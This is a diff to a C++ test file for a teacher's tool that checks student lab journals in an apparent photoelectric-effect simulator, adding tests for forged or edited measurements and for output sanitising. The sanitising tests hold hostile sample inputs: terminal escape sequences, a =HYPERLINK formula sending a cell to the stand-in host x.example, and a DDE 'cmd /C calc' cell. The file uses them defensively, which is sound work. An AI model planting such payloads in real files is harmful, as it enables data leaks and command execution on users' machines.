@@ -7,16 +7,24 @@
 
 #include <algorithm>
 #include <cmath>
+#include <functional>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include "class_journals.h"
 #include "journal_file/journal_file.h"
 #include "journal_file/points_csv.h"
+#include "lexicons.h"
 #include "model/work_function.h"
 #include "teacher/teacher_check.h"
 #include "teacher/teacher_keys.h"
 #include "teacher_texts/check_text.h"
+#include "teacher_texts/safe_text.h"
+#include "texts/fixed_point_text.h"
+#include "texts/translation.h"
+
+using test_support::kRussian;
 
 namespace {
 
@@ -24,9 +32,10 @@ using teacher::RowStatus;
 
 constexpr const char* kRunA = "aaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaa";
 constexpr const char* kRunB = "bbbbbbbbbbbbbbbbbbbbbbbbbbbbbbbb";
+constexpr const char* kRunC = "cccccccccccccccccccccccccccccccc";
 
 journal::JournalRead readText(const std::string& text) {
-  journal::JournalRead read = journal::readJournal(text);
+  journal::JournalRead read = journal::readJournal(kRussian, text);
   EXPECT_TRUE(read.ok) << read.error;
   return read;
 }
@@ -56,7 +65,7 @@ class TeacherCheck : public testing::Test {
 };
 
 TEST_F(TeacherCheck, ACarefulStudentsTwoSeriesPassWithTheirTrueWorkFunctions) {
-  // A drawn value of the table, then one typed in the dialog.
+  // The value drawn at start, then one drawn again through the dialog.
   const std::string text = class_journals::journalText({4.5, 2.0123}, &pair_.publicKey, kRunA, 17);
   const std::vector<teacher::CheckRow> rows = check({text}, pair_.secretKey);
   ASSERT_EQ(rows.size(), 2u);
@@ -70,7 +79,10 @@ TEST_F(TeacherCheck, ACarefulStudentsTwoSeriesPassWithTheirTrueWorkFunctions) {
     EXPECT_LE(std::abs(row.workFunctionSigmas), 2.0);
     EXPECT_LE(std::abs(row.planckPercent), 1.0);
     EXPECT_TRUE(row.passed);
-    EXPECT_TRUE(row.sameRun.empty());
+    EXPECT_EQ(row.readings.checked, 40);
+    EXPECT_EQ(row.readings.disagreeing, 0);
+    EXPECT_FALSE(row.notes.any());
+    EXPECT_TRUE(row.copies.empty());
   }
   EXPECT_TRUE(teacher::everyRowHasVerdict(rows));
 }
@@ -128,7 +140,7 @@ TEST_F(TeacherCheck, JournalsWithoutARecordOfTheirOwnSaySoInsteadOfAVerdict) {
   // From a CSV table: the points, none of the sealed records.
   const journal::JournalRead read = readText(good);
   const journal::PointsCsvRead csv =
-      journal::readPointsCsv(journal::pointsCsv(read.journal.points()));
+      journal::readPointsCsv(kRussian, journal::pointsCsv(read.journal.points()));
   ASSERT_TRUE(csv.ok);
   const std::string imported =
       journal::journalText({"1.1.0", 5}, journal::journalFromPoints(csv.points));
@@ -196,19 +208,26 @@ TEST_F(TeacherCheck, JournalsWithoutARecordOfTheirOwnSaySoInsteadOfAVerdict) {
 TEST_F(TeacherCheck, JournalsOfOneRunAreBothFlaggedAsCopies) {
   const std::string a = class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 17);
   const std::string b = class_journals::journalText({2.15}, &pair_.publicKey, kRunB, 18);
-  const std::vector<teacher::CheckRow> rows = check({a, b, a}, pair_.secretKey);
-  ASSERT_EQ(rows.size(), 3u);
-  EXPECT_EQ(rows[0].sameRun, std::vector<std::size_t>{2});
-  EXPECT_TRUE(rows[1].sameRun.empty());
-  EXPECT_EQ(rows[2].sameRun, std::vector<std::size_t>{0});
+  // The same points sealed anew by another run (another run identifier).
+  const std::string resealed = class_journals::journalText({4.5}, &pair_.publicKey, kRunC, 17);
+  const std::vector<teacher::CheckRow> rows = check({a, b, a, resealed}, pair_.secretKey);
+  ASSERT_EQ(rows.size(), 4u);
+  using teacher::CopyOf;
+  EXPECT_EQ(rows[0].copies, (std::vector<CopyOf>{{2, true, 40}, {3, false, 40}}));
+  EXPECT_TRUE(rows[1].copies.empty());
+  EXPECT_EQ(rows[2].copies, (std::vector<CopyOf>{{0, true, 40}, {3, false, 40}}));
+  EXPECT_EQ(rows[3].copies, (std::vector<CopyOf>{{0, false, 40}, {2, false, 40}}));
   // The copies keep their verdicts.
   EXPECT_TRUE(teacher::everyRowHasVerdict(rows));
 
-  const teacher::CheckTable table =
-      teacher::checkTable(rows, {"a.journal", "b.journal", "c.journal"}, {"", "", ""});
-  ASSERT_EQ(table.rows.size(), 3u);
-  EXPECT_EQ(table.rows[0].back(), "копия: тот же запуск, что и «c.journal»");
+  const teacher::CheckTable table = teacher::checkTable(
+      kRussian, rows, {"a.journal", "b.journal", "c.journal", "d.journal"}, {"", "", "", ""});
+  ASSERT_EQ(table.rows.size(), 4u);
+  EXPECT_EQ(table.rows[0].back(),
+            "копия: «c.journal» (тот же запуск; общих точек: 40), «d.journal» (общих точек: 40)");
   EXPECT_EQ(table.rows[1].back(), "");
+  EXPECT_EQ(table.notes[1], std::vector<teacher::Column>{});
+  EXPECT_EQ(table.notes[3], std::vector<teacher::Column>{teacher::Column::kCopies});
 }
 
 TEST_F(TeacherCheck, TheTableSaysEachRowAsTheTeacherReadsIt) {
@@ -233,7 +252,7 @@ TEST_F(TeacherCheck, TheTableSaysEachRowAsTheTeacherReadsIt) {
     EXPECT_EQ(rows[r].group, "") << r;
   }
   const teacher::CheckTable table =
-      teacher::checkTable(rows, {"ivanov.journal", "petrov.journal", "sidorov.journal"},
+      teacher::checkTable(kRussian, rows, {"ivanov.journal", "petrov.journal", "sidorov.journal"},
                           {"", "", "файл или папка не найдены"});
   ASSERT_EQ(table.rows.size(), 4u);
   for (const std::vector<std::string>& row : table.rows)
@@ -244,21 +263,24 @@ TEST_F(TeacherCheck, TheTableSaysEachRowAsTheTeacherReadsIt) {
   EXPECT_EQ(first[2], "ФЗ-21; поток 2");
   EXPECT_EQ(first[3], "1");
   EXPECT_EQ(first[4], "40");
-  EXPECT_EQ(first[5], "4,50");
+  EXPECT_EQ(first[5], "случайная, при запуске");
+  EXPECT_EQ(first[6], "4,50");
   EXPECT_EQ(table.rows[1][1], "Иванова Мария");
-  EXPECT_EQ(table.rows[1][5], "2,0123");
-  EXPECT_EQ(first[11], teacher::kPassed);
-  EXPECT_NE(first[6].find(" ± "), std::string::npos) << first[6];
+  EXPECT_EQ(table.rows[1][5], "случайная, из окна ввода");
+  EXPECT_EQ(table.rows[1][6], "2,0123");
+  EXPECT_EQ(first[12], teacher::kPassed);
+  EXPECT_EQ(first[13], "все 40 сходятся с установкой");
+  EXPECT_NE(first[7].find(" ± "), std::string::npos) << first[7];
   for (std::size_t r = 2; r < 4; ++r) {
     EXPECT_EQ(table.rows[r][1], "") << r;
     EXPECT_EQ(table.rows[r][2], "") << r;
   }
   EXPECT_EQ(table.rows[2][3], "1");
-  EXPECT_EQ(table.rows[2][5], "");
-  EXPECT_EQ(table.rows[2][11],
+  EXPECT_EQ(table.rows[2][6], "");
+  EXPECT_EQ(table.rows[2][12],
             "нет запечатанной работы выхода (журнал без ключа преподавателя, импорт CSV или "
             "версия 1.0.0)");
-  EXPECT_EQ(table.rows[3][11], "журнал не читается: файл или папка не найдены");
+  EXPECT_EQ(table.rows[3][12], "журнал не читается: файл или папка не найдены");
 
   const std::string text = teacher::aligned(table);
   EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 5);
@@ -281,17 +303,290 @@ TEST_F(TeacherCheck, TheTableSaysEachRowAsTheTeacherReadsIt) {
   EXPECT_EQ(column(lines[3], "  1  ") + 2, column(lines[0], "серия"));
   const std::string csv = teacher::csvOf(table);
   EXPECT_EQ(csv.substr(0, csv.find("\r\n")),
-            "файл;студент;группа;серия;точек;A истинная, эВ;A ± σ, эВ;(A − A истинная)/σ;"
-            "h ± σ, 10⁻³⁴ Дж·с;h от табличного, %;h от табличного, σ;итог;копия");
+            "файл;студент;группа;серия;точек;источник A;A истинная, эВ;A ± σ, эВ;"
+            "(A − A истинная)/σ;h ± σ, 10⁻³⁴ Дж·с;h от табличного, %;h от табличного, σ;итог;"
+            "показания;журнал;копия");
   // A group with the separator in it is quoted; a journal with no signature
   // leaves both fields empty.
-  EXPECT_NE(csv.find("\r\nivanov.journal;Иванова Мария;\"ФЗ-21; поток 2\";1;40;4,50;"),
+  EXPECT_NE(csv.find("\r\nivanov.journal;Иванова Мария;\"ФЗ-21; поток 2\";1;40;случайная, при "
+                     "запуске;4,50;"),
             std::string::npos)
       << csv;
-  EXPECT_NE(csv.find("\r\npetrov.journal;;;1;40;;;"), std::string::npos) << csv;
-  EXPECT_EQ(teacher::thresholdsText({}),
-            "зачтено: A не дальше 2,0 σ и 0,050 эВ от истинной, h не дальше 5,0 % от "
-            "табличного");
+  EXPECT_NE(csv.find("\r\npetrov.journal;;;1;40;;;;"), std::string::npos) << csv;
+  EXPECT_EQ(teacher::thresholdsText(kRussian, {}),
+            "зачтено: A не дальше 3,0 σ и 0,050 эВ от истинной, h не дальше 5,0 % от "
+            "табличного, все показания с установки, A не задана вручную");
+}
+
+// The lines of a journal text.
+std::vector<std::string> linesOf(const std::string& text) {
+  std::vector<std::string> lines;
+  for (std::size_t at = 0; at < text.size();) {
+    const std::size_t end = std::min(text.find('\n', at), text.size());
+    lines.push_back(text.substr(at, end - at));
+    at = end + 1;
+  }
+  return lines;
+}
+
+std::string joined(const std::vector<std::string>& lines) {
+  std::string text;
+  for (const std::string& line : lines)
+    text += line + "\n";
+  return text;
+}
+
+// A journal whose points were measured with `measured` and whose record
+// seals `sealed`, after `edit` changed its points.
+std::string journalOf(const teacher::KeyPair& pair, double measured, double sealed,
+                      const std::function<void(std::vector<journal::Point>&)>& edit = {}) {
+  journal::Journal j;
+  class_journals::measure(j, measured, 7);
+  std::vector<journal::Point> points = j.points();
+  if (edit)
+    edit(points);
+  journal::Journal out;
+  class_journals::seal(out, pair.publicKey, kRunA, 7, sealed);
+  for (const journal::Point& p : points)
+    out.apply(journal::Recorded{p});
+  return journal::journalText({"1.1.0", 7}, out);
+}
+
+TEST_F(TeacherCheck, ASeriesWithAPointTheBenchCannotHaveGivenGetsNoPass) {
+  const double w = 4.47;
+  const teacher::CheckRow honest = check({journalOf(pair_, w, w)}, pair_.secretKey).front();
+  ASSERT_TRUE(honest.passed);
+  const double fitted = honest.fit.workFunction;
+  constexpr std::int64_t kSome = -1;  // some of the points, however many
+  struct Case {
+    const char* name;
+    std::string text;
+    std::int64_t disagreeing;
+    std::int64_t first;
+  };
+  const Case cases[] = {
+      // A record made with the public key for the student's own fitted A.
+      {"record_forged_for_the_fitted_value", journalOf(pair_, w, fitted), kSome, 1},
+      {"record_forged_for_a_nearby_table_value", journalOf(pair_, w, 4.5), kSome, 1},
+      {"one_current_edited",
+       journalOf(pair_, w, w,
+                 [](std::vector<journal::Point>& p) {
+                   p[10].readings.photocurrent += 0.001;
+                   p[10].readings.photocurrentThousandths += 1;
+                 }),
+       1, 11},
+      {"one_shown_current_edited",
+       journalOf(
+           pair_, w, w,
+           [](std::vector<journal::Point>& p) { p[12].readings.photocurrentThousandths += 7; }),
+       1, 13},
+      {"readings_moved_to_a_clean_line",
+       journalOf(pair_, w, w,
+                 [w](std::vector<journal::Point>& p) {
+                   for (journal::Point& point : p)
+                     point.readings = model::readingsFor(point.settings, w + 0.003);
+                 }),
+       kSome, 1},
+      {"a_point_invented",
+       journalOf(pair_, w, w,
+                 [w](std::vector<journal::Point>& p) {
+                   journal::Point extra = p.back();
+                   extra.number += 1;
+                   extra.settings.sliderPosition -= 40;
+                   extra.readings = model::readingsFor(p.back().settings, w);
+                   p.push_back(extra);
+                 }),
+       1, 41},
+  };
+  for (const Case& c : cases) {
+    const teacher::CheckRow row = check({c.text}, pair_.secretKey).front();
+    EXPECT_EQ(row.status, RowStatus::kVerdict) << c.name;
+    EXPECT_FALSE(row.passed) << c.name;
+    EXPECT_TRUE(row.misses.readings) << c.name;
+    if (c.disagreeing == kSome)
+      EXPECT_GT(row.readings.disagreeing, 1) << c.name;
+    else
+      EXPECT_EQ(row.readings.disagreeing, c.disagreeing) << c.name;
+    EXPECT_EQ(row.readings.first, c.first) << c.name;
+  }
+  // A meter's text edited by hand in the file, to a text that reads as the
+  // same number.
+  std::string text = journalOf(pair_, w, w);
+  const std::size_t at = text.find("вольтметр=-");
+  ASSERT_NE(at, std::string::npos);
+  text.insert(at + std::string("вольтметр=-").size(), "0");
+  const teacher::CheckRow edited = check({text}, pair_.secretKey).front();
+  EXPECT_EQ(edited.readings.disagreeing, 1);
+  EXPECT_FALSE(edited.passed);
+  const teacher::CheckTable table = teacher::checkTable(kRussian, {edited}, {"x.journal"}, {""});
+  EXPECT_EQ(table.rows[0][13], "не сходятся с установкой 1 из 40, первая — № " +
+                                   std::to_string(edited.readings.first));
+  EXPECT_EQ(table.rows[0][12], "не зачтено: показания не с установки");
+}
+
+TEST_F(TeacherCheck, AValueTheStudentTypedPassesOnlyWhenTheTeacherAllowsIt) {
+  using model::WorkFunctionOrigin;
+  const std::string typed =
+      class_journals::journalText({4.47}, &pair_.publicKey, kRunA, 3, {WorkFunctionOrigin::kTyped});
+  const teacher::CheckRow row = check({typed}, pair_.secretKey).front();
+  EXPECT_EQ(row.origin, WorkFunctionOrigin::kTyped);
+  EXPECT_FALSE(row.passed);
+  EXPECT_EQ(row.misses, (teacher::Misses{false, false, false, false, true}));
+  const teacher::CheckTable table = teacher::checkTable(kRussian, {row}, {"x.journal"}, {""});
+  EXPECT_EQ(table.rows[0][5], "задана вручную");
+  EXPECT_EQ(table.rows[0][12], "не зачтено: A задана вручную");
+  EXPECT_EQ(table.notes[0], std::vector<teacher::Column>{teacher::Column::kOrigin});
+
+  teacher::CheckThresholds allowed;
+  allowed.allowTyped = true;
+  EXPECT_TRUE(check({typed}, pair_.secretKey, allowed).front().passed);
+  // Drawn again through the dialog, and a record of 1.1.0 that does not say.
+  for (const std::optional<WorkFunctionOrigin> origin :
+       {std::optional{WorkFunctionOrigin::kDrawn}, std::optional<WorkFunctionOrigin>{}}) {
+    const teacher::CheckRow other =
+        check({class_journals::journalText({4.47}, &pair_.publicKey, kRunA, 3, {origin})},
+              pair_.secretKey)
+            .front();
+    EXPECT_EQ(other.origin, origin);
+    EXPECT_TRUE(other.passed);
+  }
+}
+
+TEST_F(TeacherCheck, TheRowSaysWhatTheFileSaysOfItself) {
+  const std::string good = class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 17);
+  std::vector<std::string> lines = linesOf(good);
+  // Line 0 the header, line 1 the sealed record, then the 40 records.
+  ASSERT_EQ(lines.size(), 42u);
+  struct Case {
+    const char* name;
+    std::string text;
+    bool torn;
+    std::int64_t deleted;
+    std::int64_t missing;
+    std::int64_t skipped;
+  };
+  std::vector<std::string> swapped = lines;
+  std::swap(swapped[20], swapped[21]);
+  std::vector<std::string> gap = lines;
+  gap.erase(gap.begin() + 30, gap.begin() + 32);
+  const std::string cut = good.substr(0, good.size() - 20);
+  const Case cases[] = {
+      {"as_written", good, false, 0, 0, 0},
+      {"cut_inside_its_last_line", cut, true, 0, 0, 0},
+      {"points_deleted", good + "удаление\t№=4 5\n", false, 2, 0, 0},
+      {"points_cleared_and_undone", good + "очистка\nотмена\nотмена\n", false, 1, 0, 0},
+      {"two_record_lines_taken_out", joined(gap), false, 0, 2, 0},
+      {"two_record_lines_swapped", joined(swapped), false, 0, 1, 1},
+  };
+  for (const Case& c : cases) {
+    const teacher::CheckRow row = check({c.text}, pair_.secretKey).front();
+    EXPECT_EQ(row.notes.torn, c.torn) << c.name;
+    EXPECT_EQ(row.notes.deletedPoints, c.deleted) << c.name;
+    EXPECT_EQ(row.notes.missingNumbers, c.missing) << c.name;
+    EXPECT_EQ(row.notes.skippedLines, c.skipped) << c.name;
+  }
+  const teacher::CheckRow row =
+      check({joined(swapped) + "удаление\t№=4\n" + lines.back().substr(0, 10)}, pair_.secretKey)
+          .front();
+  const teacher::CheckTable table = teacher::checkTable(kRussian, {row}, {"x.journal"}, {""});
+  EXPECT_EQ(table.rows[0][14],
+            "обрезан (последняя строка оборвана); удалено точек: 1; пропущено номеров: 1; не "
+            "прочитано строк: 1");
+}
+
+TEST_F(TeacherCheck, AFailedVerdictNamesEveryLimitItMissed) {
+  const std::string text = class_journals::journalText({2.27}, &pair_.publicKey, kRunA, 3);
+  const teacher::CheckRow row = check({text}, pair_.secretKey).front();
+  ASSERT_TRUE(row.passed);
+  // Thresholds just inside what this work gives.
+  ASSERT_GT(std::abs(row.workFunctionSigmas), 0.3);
+  ASSERT_GT(std::abs(row.workFunctionDifference), 0.002);
+  ASSERT_GT(std::abs(row.planckPercent), 0.01);
+  struct Case {
+    const char* name;
+    teacher::CheckThresholds thresholds;
+    const char* verdict;
+  };
+  const Case cases[] = {
+      {"sigmas", {0.3, 1.0, 50.0}, "не зачтено: A дальше 0,3 σ"},
+      {"electron_volts", {100.0, 0.002, 50.0}, "не зачтено: A дальше 0,002 эВ"},
+      {"electron_volts_finer", {100.0, 0.0015, 50.0}, "не зачтено: A дальше 0,0015 эВ"},
+      {"both_of_a", {0.3, 0.002, 50.0}, "не зачтено: A дальше 0,3 σ и 0,002 эВ"},
+      {"planck", {100.0, 1.0, 0.01}, "не зачтено: h дальше 0,01 %"},
+      {"all", {0.3, 0.002, 0.01}, "не зачтено: A дальше 0,3 σ и 0,002 эВ; h дальше 0,01 %"},
+  };
+  for (const Case& c : cases) {
+    const teacher::CheckRow failed = check({text}, pair_.secretKey, c.thresholds).front();
+    ASSERT_FALSE(failed.passed) << c.name;
+    EXPECT_EQ(teacher::verdictText(kRussian, failed, "", c.thresholds), c.verdict) << c.name;
+  }
+}
+
+TEST_F(TeacherCheck, TheTerminalGetsNoControlCharacterAndAHundredColumnsByDefault) {
+  journal::JournalRead read =
+      readText(class_journals::journalText({4.5, 3.74}, &pair_.publicKey, kRunA, 1));
+  // A name that would end the row and fake another, and one that would
+  // clear the screen; a group that turns the rest of the line around.
+  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Student,
+                                "Иванов\nfake.journal  Петров  1  40  4,50  зачтено\x1b[2J"));
+  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Group, "ФЗ\u202e12-\t"));
+  const std::string text = journal::journalText({"1.1.0", 1}, read.journal);
+  const std::string name(120, 'n');
+  const teacher::CheckTable table = teacher::checkTable(
+      kRussian,
+      check({text, class_journals::journalText({4.5}, nullptr, kRunB, 2)}, pair_.secretKey),
+      {"group/" + name + "/ivanov.journal", "petrov\x1b]0;owned\a.journal"}, {"", ""});
+  for (const std::string& out : {teacher::aligned(table), teacher::narrow(kRussian, table)}) {
+    for (const char c : out)
+      EXPECT_TRUE(c == '\n' || static_cast<unsigned char>(c) >= 0x20) << int(c);
+    EXPECT_EQ(out.find("\u202e" /* as the character */), std::string::npos);
+    EXPECT_NE(out.find("Иванов\\nfake.journal"), std::string::npos) << out;
+    EXPECT_NE(out.find("зачтено\\x1b[2J"), std::string::npos) << out;
+    EXPECT_NE(out.find("ФЗ\\u202e12-\\t"), std::string::npos) << out;
+    EXPECT_NE(out.find("petrov\\x1b]0;owned\\x07.journal"), std::string::npos) << out;
+  }
+  const std::string narrowText = teacher::narrow(kRussian, table);
+  for (const std::string& line : linesOf(narrowText))
+    EXPECT_LE(teacher::shownWidth(line), 100u) << line;
+  EXPECT_GT(teacher::shownWidth(linesOf(teacher::aligned(table)).at(1)), 100u);
+  // The file's name is cut in its middle, keeping both ends.
+  EXPECT_NE(narrowText.find("group/nnn"), std::string::npos) << narrowText;
+  EXPECT_NE(narrowText.find("…"), std::string::npos) << narrowText;
+  EXPECT_NE(narrowText.find("n/ivanov.journal — Иванов\\nfake"), std::string::npos) << narrowText;
+  // Each series its own line under its journal.
+  EXPECT_EQ(std::count(narrowText.begin(), narrowText.end(), '\n'),
+            2 + 1 + 2 + 1 + 1 + 2 /* the second journal's verdict wraps */);
+}
+
+TEST_F(TeacherCheck, NoCellOfTheSpreadsheetIsAFormula) {
+  journal::JournalRead read =
+      readText(class_journals::journalText({4.5}, &pair_.publicKey, kRunA, 1));
+  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Student,
+                                "=HYPERLINK(\"http://x.example/?\"&A1;\"оценка\")"));
+  ASSERT_TRUE(read.journal.sign(journal::SignatureField::Group, "-1,5"));
+  const teacher::CheckTable table = teacher::checkTable(
+      kRussian, check({journal::journalText({"1.1.0", 1}, read.journal)}, pair_.secretKey),
+      {"@SUM(1+1)*cmd|' /C calc'!A0.journal"}, {""});
+  const std::string csv = teacher::csvOf(table);
+  EXPECT_NE(csv.find("\r\n'@SUM(1+1)*cmd|' /C calc'!A0.journal;"
+                     "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"оценка\"\")\";-1,5;1;"),
+            std::string::npos)
+      << csv;
+  for (const auto& [cell, safe] : std::vector<std::pair<std::string, std::string>>{
+           {"=1+1", "'=1+1"},
+           {"+1", "'+1"},
+           {"-1+1", "'-1+1"},
+           {"-2,7", "-2,7"},
+           {"-∞", "-∞"},
+           {"@x", "'@x"},
+           {"\tx", "'\tx"},
+           {"\rx", "'\rx"},
+           {"4,50 ± 0,01", "4,50 ± 0,01"},
+           {"-", "'-"},
+           {"", ""},
+       }) {
+    EXPECT_EQ(teacher::spreadsheetSafe(cell), safe) << cell;
+  }
 }
 
 }  // namespace
